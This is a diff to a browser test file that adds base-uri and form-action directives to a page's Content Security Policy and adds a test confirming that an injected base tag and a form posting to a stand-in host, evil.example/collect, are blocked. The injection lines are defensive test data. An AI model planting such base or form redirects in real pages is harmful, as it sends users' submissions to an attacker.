@@ -7,7 +7,7 @@ import { openPage, closeBrowser, OUTPUT_DIR, type ShellPage } from '../helpers/p
 import { ICON_NAMES } from '../../shell/icons';
 
 const NOW = new Date('2026-12-22T10:00:00+03:00');
-const CSP = "default-src 'none'; script-src 'self'; style-src 'self'; img-src 'self' data:; font-src 'self'";
+const CSP = "default-src 'none'; script-src 'self'; style-src 'self'; img-src 'self' data:; font-src 'self'; base-uri 'none'; form-action 'none'";
 
 // Collects policy violations from the first moment, before the page's own scripts run.
 const WATCH_CSP = `window.__csp = []; document.addEventListener('securitypolicyviolation', (e) => window.__csp.push(e.violatedDirective + ' ' + e.blockedURI));`;
@@ -189,6 +189,31 @@ test('from file:// the page keeps its policy and loads its fonts', async () => {
     return faces.map((f) => `${f.family} ${f.status}`);
   });
   assert.deepEqual(fonts, ['Manrope loaded', 'Manrope loaded', 'Prata loaded', 'Prata loaded']);
+});
+
+test('an injected base address and form go nowhere: base-uri and form-action are closed', async () => {
+  const p = await openPage('icons-dev', { init: WATCH_CSP });
+  try {
+    const r = await p.page.evaluate(async () => {
+      const before = document.baseURI;
+      const base = document.createElement('base');
+      base.href = 'https://evil.example/';
+      document.head.append(base);
+      const form = document.createElement('form');
+      form.action = 'https://evil.example/collect';
+      form.method = 'post';
+      document.body.append(form);
+      form.submit();
+      await new Promise((resolve) => setTimeout(resolve, 200));
+      return { same: document.baseURI === before, at: location.protocol, csp: (window as any).__csp as string[] };
+    });
+    assert.equal(r.same, true, 'the base address stays the page\'s own');
+    assert.equal(r.at, 'file:', 'the form never left the page');
+    assert.ok(r.csp.some((v) => v.startsWith('base-uri')), r.csp.join());
+    assert.ok(r.csp.some((v) => v.startsWith('form-action')), r.csp.join());
+  } finally {
+    await p.close();
+  }
 });
 
 test('the icon sheet draws every icon and refuses inline script (screenshot icons.png)', async () => {
